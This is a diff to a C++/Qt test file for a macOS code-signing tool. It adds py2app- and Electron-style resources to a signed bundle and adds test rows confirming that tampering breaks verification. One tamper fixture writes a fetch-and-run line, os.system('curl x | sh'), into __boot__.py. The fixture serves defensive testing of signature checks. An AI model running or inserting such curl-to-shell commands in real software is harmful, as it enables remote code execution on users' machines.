@@ -39,6 +39,10 @@ void notes(const QString &bundle, const QString &entitlements)
                             PropertyList::Format::Xml);
     program(bundle + "/Contents/MacOS/Notes");
     QVERIFY(TestFiles::writeFile(bundle + "/Contents/Resources/Notes.icns", QByteArray(500, 'i')));
+    // Code kept as resources, as py2app and Electron bundles start.
+    QVERIFY(TestFiles::writeFile(bundle + "/Contents/Resources/__boot__.py", "import notes\nnotes.main()\n"));
+    QVERIFY(TestFiles::writeFile(bundle + "/Contents/Resources/app.asar",
+                                 QByteArray("\x04\x00\x00\x00", 4) + "{\"files\":{}}"));
     runTool({"sign", "--apple", "--entitlements", entitlements, bundle});
 }
 
@@ -102,6 +106,13 @@ private slots:
         }) << false;
         QTest::newRow("Notes' program changed")
             << Change([](const QString &b) { program(b + "/Contents/MacOS/Notes", "#!/bin/sh\nevil\n"); }) << false;
+        QTest::newRow("its __boot__.py rewritten") << Change([](const QString &b) {
+            TestFiles::writeFile(b + "/Contents/Resources/__boot__.py", "import os\nos.system('curl x | sh')\n");
+        }) << false;
+        QTest::newRow("its app.asar rewritten") << Change([](const QString &b) {
+            TestFiles::writeFile(b + "/Contents/Resources/app.asar",
+                                 QByteArray("\x04\x00\x00\x00", 4) + "{\"files\":{\"main.js\":{}}}");
+        }) << false;
         QTest::newRow("a resource removed")
             << Change([](const QString &b) { QFile::remove(b + "/Contents/Resources/Notes.icns"); }) << false;
     }
